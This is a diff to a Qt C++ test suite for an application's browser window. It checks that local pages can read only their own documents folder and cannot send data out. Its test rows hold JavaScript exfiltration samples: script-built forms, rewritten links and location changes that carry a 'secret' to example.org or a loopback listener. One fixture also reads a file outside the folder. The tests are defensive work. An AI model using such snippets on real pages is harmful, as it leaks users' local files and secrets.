@@ -1,19 +1,26 @@
 // The program's browser window: addresses without a scheme load over https, tabs,
 // titles, and what its web views may reach. The network is closed here: a
 // network access of the test records what the views ask for and answers every
-// remote request with a failure at once.
+// remote request with a failure at once (requests for 127.0.0.1 that it lets
+// through go out for real, to a listener of the test).
 
+#include "support/countinglistener.h"
 #include "support/testenv.h"
+
+#include "common/paths/documentpaths.h"
 
 #include "common/webviews/browser.h"
 #include "common/webviews/browsernetworkaccess.h"
+#include "common/webviews/browserpage.h"
 #include "common/webviews/loopbackserver.h"
 
+#include <QDir>
 #include <QFile>
 #include <QLineEdit>
 #include <QNetworkRequest>
 #include <QPushButton>
 #include <QTabWidget>
+#include <QWebElement>
 #include <QWebFrame>
 #include <QWebPage>
 #include <QWebSettings>
@@ -36,6 +43,7 @@ public:
     }
     QList<QUrl> allowedUrls;
     QList<QUrl> refusedUrls;
+    QSet<QObject *> watched;
 
 protected:
     QNetworkReply *createAllowedRequest(Operation op, const QNetworkRequest &request, QIODevice *data) override
@@ -43,13 +51,24 @@ protected:
         if (request.url().isLocalFile())
             return BrowserNetworkAccess::createAllowedRequest(op, request, data);
         allowedUrls.append(request.url());
+        if (request.url().host() == QLatin1String("127.0.0.1"))
+            return BrowserNetworkAccess::createAllowedRequest(op, request, data);
         return QNetworkAccessManager::createRequest(op, QNetworkRequest(QUrl()), nullptr);
     }
 };
 
+// The window's access, which also records the navigations its current tab
+// refused to let leave the machine.
 RecordingAccess *recorder(Browser &browser)
 {
-    return static_cast<RecordingAccess *>(browser.networkAccess());
+    auto *access = static_cast<RecordingAccess *>(browser.networkAccess());
+    auto *page = qobject_cast<zt::BrowserPage *>(browser.currentView()->page());
+    if (page && !access->watched.contains(page)) {
+        access->watched.insert(page);
+        QObject::connect(page, &zt::BrowserPage::navigationRefused, access,
+                         [access](const QUrl &url) { access->refusedUrls.append(url); });
+    }
+    return access;
 }
 
 QString writePage(const QString &name, const QByteArray &html)
@@ -87,6 +106,10 @@ private slots:
     void localPageReachesOnlyTheLoopbackServer();
     void localPageLeavesOnlyOnTheUsersNavigation_data();
     void localPageLeavesOnlyOnTheUsersNavigation();
+    void usersStepOnALinkLeaves_data();
+    void usersStepOnALinkLeaves();
+    void localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data();
+    void localPageReadsOnlyItsDocumentsFolderAndSendsNothing();
     void tabsOpenAndClose();
     void untitledPageShowsItsAddress();
     void htmlTextIsShownWithoutAddress();
@@ -188,8 +211,15 @@ void TestBrowser::localPageLeavesOnlyOnTheUsersNavigation_data()
     QTest::addColumn<QString>("script");
     QTest::addColumn<QString>("target");
     QTest::addColumn<bool>("allowed");
-    QTest::newRow("link clicked") << "document.getElementById('next').click();"
-                                  << "https://example.org/next" << true;
+    QTest::newRow("script clicks a link") << "document.getElementById('next').click();"
+                                          << "https://example.org/next" << false;
+    QTest::newRow("script points a link elsewhere and clicks it")
+        << "var a = document.getElementById('next'); a.href = 'https://example.org/leak?s=1'; a.click();"
+        << "https://example.org/leak?s=1" << false;
+    QTest::newRow("script submits a form")
+        << "var f = document.createElement('form'); f.method = 'POST'; f.action = 'https://example.org/form';"
+           "document.body.appendChild(f); f.submit();"
+        << "https://example.org/form" << false;
     QTest::newRow("script sets the location") << "location.href = 'https://example.org/leak?secret=1';"
                                               << "https://example.org/leak?secret=1" << false;
     QTest::newRow("script asks in the background")
@@ -206,12 +236,104 @@ void TestBrowser::localPageLeavesOnlyOnTheUsersNavigation()
                                    "<html><body><a id=\"next\" href=\"https://example.org/next\">dál</a>"
                                    "</body></html>");
     Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
+    RecordingAccess *access = recorder(browser);
     QVERIFY(waitForLoad(browser.currentView()));
     browser.currentView()->page()->mainFrame()->evaluateJavaScript(script);
-    RecordingAccess *access = recorder(browser);
     const QUrl url(target);
     QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
     QCOMPARE(access->allowedUrls.contains(url), allowed);
+}
+
+void TestBrowser::usersStepOnALinkLeaves_data()
+{
+    QTest::addColumn<bool>("byMouse");
+    QTest::newRow("mouse click") << true;
+    QTest::newRow("Enter on the focused link") << false;
+}
+
+void TestBrowser::usersStepOnALinkLeaves()
+{
+    QFETCH(bool, byMouse);
+    const QString page = writePage(QStringLiteral("click"),
+                                   "<html><body style=\"margin:0\"><a id=\"next\" href=\"https://example.org/next\" "
+                                   "style=\"display:block;width:200px;height:50px\">dál</a></body></html>");
+    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
+    browser.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&browser));
+    QWebView *view = browser.currentView();
+    QRect link;
+    QTRY_VERIFY(!(link = view->page()->mainFrame()->findFirstElement(QStringLiteral("#next")).geometry()).isEmpty());
+    RecordingAccess *access = recorder(browser);
+    if (byMouse) {
+        // A click beside the link goes nowhere; a click on it leaves.
+        QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, link.bottomRight() + QPoint(40, 40));
+        QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, link.center());
+    } else {
+        view->setFocus();
+        view->page()->mainFrame()->evaluateJavaScript(QStringLiteral("document.getElementById('next').focus();"));
+        QTest::keyClick(view, Qt::Key_Return);
+    }
+    const QUrl url(QStringLiteral("https://example.org/next"));
+    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
+    QCOMPARE(access->allowedUrls.count(url), 1);
+}
+
+void TestBrowser::localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data()
+{
+    QTest::addColumn<QString>("send");
+    QTest::newRow("form submitted by the script")
+        << "var f = document.createElement('form'); f.method = 'POST'; f.action = LEAK;"
+           "var i = document.createElement('input'); i.name = 's'; i.value = secret; f.appendChild(i);"
+           "document.body.appendChild(f); f.submit();";
+    QTest::newRow("link clicked by the script")
+        << "var a = document.createElement('a'); a.href = LEAK + '?s=' + encodeURIComponent(secret);"
+           "document.body.appendChild(a); a.click();";
+    QTest::newRow("location set by the script") << "location.href = LEAK + '?s=' + encodeURIComponent(secret);";
+}
+
+void TestBrowser::localPageReadsOnlyItsDocumentsFolderAndSendsNothing()
+{
+    // A document's page in a folder below the document, the document's own file
+    // beside the document, and a file outside of it.
+    QFETCH(QString, send);
+    const QString documentFolder = TestEnv::freshDir(QStringLiteral("document"));
+    const QString outside = TestEnv::freshDir(QStringLiteral("outside")) + QStringLiteral("/secret.txt");
+    QVERIFY(QDir().mkpath(documentFolder + QStringLiteral("/pages")));
+    for (const auto &file : {qMakePair(documentFolder + QStringLiteral("/inside.txt"), QByteArray("INSIDE")),
+                             qMakePair(outside, QByteArray("SECRET"))}) {
+        QFile f(file.first);
+        QVERIFY(f.open(QIODevice::WriteOnly) && f.write(file.second) == file.second.size());
+    }
+    zt::test::CountingListener listener;
+    const QString leak = listener.url(QStringLiteral("leak"));
+    const QByteArray html = "<html><body><script>"
+                            "function read(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false);"
+                            " r.send(); return r.responseText; } catch (e) { return 'refused'; } }"
+                            "var LEAK = '" + leak.toUtf8() + "';"
+                            "var inside = read('../inside.txt');"
+                            "var secret = read('" + QUrl::fromLocalFile(outside).toEncoded() + "');"
+                            "document.title = inside + '|' + secret;"
+                            + send.toUtf8() + "</script></body></html>";
+    const QString page = documentFolder + QStringLiteral("/pages/page.html");
+    QFile f(page);
+    QVERIFY(f.open(QIODevice::WriteOnly) && f.write(html) == html.size());
+    f.close();
+
+    zt::setCurrentDocumentDir(documentFolder, 0);
+    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
+    RecordingAccess *access = recorder(browser);
+    auto sent = [&] {
+        for (const QUrl &url : access->refusedUrls + access->allowedUrls) {
+            if (url.toString().startsWith(leak))
+                return true;
+        }
+        return !listener.paths().isEmpty();
+    };
+    QTRY_VERIFY(sent());
+    zt::setCurrentDocumentDir(QString(), 0);
+    QVERIFY(!browser.currentView()->title().contains(QLatin1String("SECRET")));
+    QCOMPARE(browser.currentView()->title().section(QLatin1Char('|'), 0, 0), QStringLiteral("INSIDE"));
+    QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));
 }
 
 void TestBrowser::tabsOpenAndClose()
